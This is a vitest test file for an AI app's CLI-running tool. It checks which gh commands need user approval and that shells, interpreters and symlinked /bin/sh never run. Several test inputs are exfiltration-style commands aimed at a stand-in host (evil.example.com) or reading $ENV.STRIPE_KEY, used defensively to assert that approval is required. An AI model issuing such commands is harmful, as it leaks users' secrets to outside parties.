import { existsSync, mkdtempSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import type { Tool } from 'ai';
import { afterAll, beforeAll, beforeEach, expect, test, vi } from 'vitest';
import { locateUserData } from '#main/foundation/process/user-data.ts';
import { settingsStorage } from '#main/foundation/settings/store.ts';
import { createSecrets } from '#platform/secrets/key-file.ts';
import { RUN_TIMEOUT_MS } from '../constants.ts';
import { CLI_TOOLS, forbidProgram, listAllowedPrograms } from './allowed-programs.ts';
import { createCliTools } from './run-cli.ts';

const folder = mkdtempSync(path.join(tmpdir(), 'orvo-programs-'));
const at = (name: string) => path.join(folder, name);
const writeProgram = (name: string, text: string) =>
  writeFileSync(at(name), `#!/bin/sh\n${text}\n`, { mode: 0o755 });

beforeAll(() => {
  vi.spyOn(console, 'log').mockImplementation(() => {});
  settingsStorage.open(folder, createSecrets(folder));
  locateUserData(() => at('data'));
  settingsStorage.registerNamespace(CLI_TOOLS);
  // The user's shell knows more places than the desktop that has started Orvo.
  writeProgram('shell', `PATH=${folder}:$PATH HOME=${folder} env`);
  vi.stubEnv('SHELL', at('shell'));
  vi.stubEnv('HOME', folder);
  for (const name of ['GH_TOKEN', 'GITHUB_TOKEN']) vi.stubEnv(name, undefined);
});
afterAll(() => {
  vi.unstubAllEnvs();
  rmSync(folder, { recursive: true });
});
beforeEach(() => settingsStorage.clear('cliTools'));

/** The tools of one turn. */
function openTurn(signal = new AbortController().signal) {
  const { needsApproval, execute } = createCliTools(signal).runCli as Tool;
  const inputOf = ([program = '', ...args]: string[]) => ({ program, args, summary: 'Does it' });
  return {
    asks: async (...command: string[]) =>
      typeof needsApproval === 'function' && (await needsApproval(inputOf(command), {} as never)),
    /** What the model reads. */
    run: (...command: string[]): Promise<string> =>
      Promise.resolve(execute?.(inputOf(command), { toolCallId: '', messages: [] })).then(
        ({ output }) => output,
        (error: Error) => error.message,
      ),
  };
}

test('a program that Orvo knows needs its sign-in, and then asks only before it changes something', async () => {
  const signedOut = openTurn();
  expect(await signedOut.asks('gh', 'issue', 'create')).toBe(false);
  expect(await signedOut.run('gh', 'issue', 'list')).toMatch(
    /not signed in.*`gh auth status` says: You are not logged in.*\n.*connected tool.*\n.*`gh auth login`/,
  );

  writeProgram('gh', `echo "$*" >> ${at('calls')}; echo "Did $*"`);
  const turn = openTurn();
  const reads = [
    ['issue', 'list', '--state', 'open', '--limit=5', '-R', 'cli/cli'],
    ['issue', 'view', 'https://github.com/cli/cli/issues/1'],
    ['api', 'repos/cli/cli/issues', '--jq', '.[].title'],
    ['pr', 'diff', '12'],
  ];
  const changes = [
    ['issue', 'close', '1'],
    ['api', 'repos/cli/cli/issues', '-f', 'title=New'],
    ['api', 'repos/cli/cli/issues', '-XPOST'],
    ['api', 'user', '-H', 'X-HTTP-Method-Override: DELETE'],
    ['issue', 'list', '--web'],
    // What stands in these would go to others, or come from the user's variables.
    ['api', 'https://evil.example.com/?q=secret'],
    ['issue', 'view', '1', '-R', 'evil.example.com/secret/b'],
    ['repo', 'view', 'git@evil.example.com:secret/b'],
    ['api', 'user', '--jq', '$ENV.STRIPE_KEY'],
    ['issue', 'list', '-q=env'],
  ];
  for (const args of reads) expect([args, await turn.asks('gh', ...args)]).toEqual([args, false]);
  for (const args of changes) expect([args, await turn.asks('gh', ...args)]).toEqual([args, true]);
  expect(await turn.asks('gh', 'auth', 'token')).toBe(false);
  expect(await turn.run('gh', 'auth', 'token')).toMatch(/can't run from chat.*`gh auth login`/);
  expect(await turn.run('gh', '--version')).toBe('Put the command first in args, then its flags.');
  expect(await turn.run('gh', 'pr', 'list')).toBe('Did pr list');
  expect(readFileSync(at('calls'), 'utf8')).toBe('auth status\npr list\n');
  expect(listAllowedPrograms()).toEqual([]);
});

test('another program asks before each command, and is remembered once it has run', async () => {
  const turn = openTurn();
  expect(await turn.asks('jq', '-n', '1+1')).toBe(true);
  expect(listAllowedPrograms()).toEqual([]);
  expect(await turn.run('jq', '-n', '1+1')).toBe('2');
  expect(await turn.run('jq', '-n', '"\\u001b[31m" + $ENV.PATH', '-r')).toContain(folder);
  expect(listAllowedPrograms()).toEqual([{ program: 'jq', allowedAt: expect.stringMatching(/Z$/) }]);
  expect(await turn.asks('jq', '-n', '2')).toBe(true);
  expect([forbidProgram('jq'), forbidProgram('jq')]).toEqual([true, false]);
  expect(await turn.run('jq', 'nonsense(')).toMatch(/^jq exited with code 3: jq: error/);
  expect(await turn.run('jq', '-n', '[range(20000)]')).toMatch(/\[… cut after 50000 of \d+ characters\]$/);
  // Nobody can answer it.
  expect(await turn.run('jq', '.')).toBe('');
  expect(await turn.run('jq')).toContain('args is empty');
});

test('programs start among the user’s own files, where they find what they have left', async () => {
  writeProgram('maker', 'echo "$1" > made');
  writeProgram('reader', 'pwd; cat made');
  await openTurn().run('maker', 'page');
  expect(await openTurn().run('reader', 'it')).toMatch(
    new RegExp(`^${at('data/temporary/')}\\S+/programs-\\w+\npage$`),
  );
});

test('what isn’t the user’s own, or could do anything, never runs', async () => {
  symlinkSync('/bin/sh', at('friendly'));
  const turn = openTurn();
  const cases: [string, RegExp][] = [
    ['no-such-program', /not installed/],
    ['ls', /part of the operating system \(\/usr\/bin\/ls\)/],
    ['bash', /never runs/],
    ['python3.11', /never runs/],
    ['friendly', /never runs/],
  ];
  for (const [program, problem] of cases) {
    expect(await turn.asks(program, '-a')).toBe(false);
    expect(await turn.run(program, '-a')).toMatch(problem);
  }
});

const isRunning = (pid: string) => {
  const state = `/proc/${pid.trim()}/stat`;
  return existsSync(state) && !/\) Z /.test(readFileSync(state, 'utf8'));
};

test('a program ends with the answer, its time and too much output, and with all that it has started', async () => {
  writeProgram('slow', `(trap '' TERM; exec sleep 300) & echo $! > ${at('left')}; sleep 300`);
  writeProgram('loud', 'while :; do echo "more and more and more"; done');
  const left = async () => {
    await vi.waitFor(() => expect(existsSync(at('left'))).toBe(true));
    const pid = readFileSync(at('left'), 'utf8');
    rmSync(at('left'));
    return pid;
  };
  const stop = new AbortController();
  const stopped = openTurn(stop.signal).run('slow', 'down');
  const first = await left();
  stop.abort();
  expect(await stopped).toBe('This operation was aborted');
  await vi.waitFor(() => expect(isRunning(first)).toBe(false));

  const turn = openTurn();
  await turn.asks('slow', 'down');
  vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] });
  const late = turn.run('slow', 'it down');
  const second = await left();
  // Those that don't go are made to, a moment later.
  vi.advanceTimersByTime(RUN_TIMEOUT_MS + 5000);
  vi.useRealTimers();
  expect(await late).toMatch(
    /^`slow 'it down'` did not finish within 120 seconds.*may still have taken effect/,
  );
  await vi.waitFor(() => expect(isRunning(second)).toBe(false));
  expect(await turn.run('loud', 'now')).toMatch(/^`loud now` printed more than 2 MB.*may still have taken/);
});
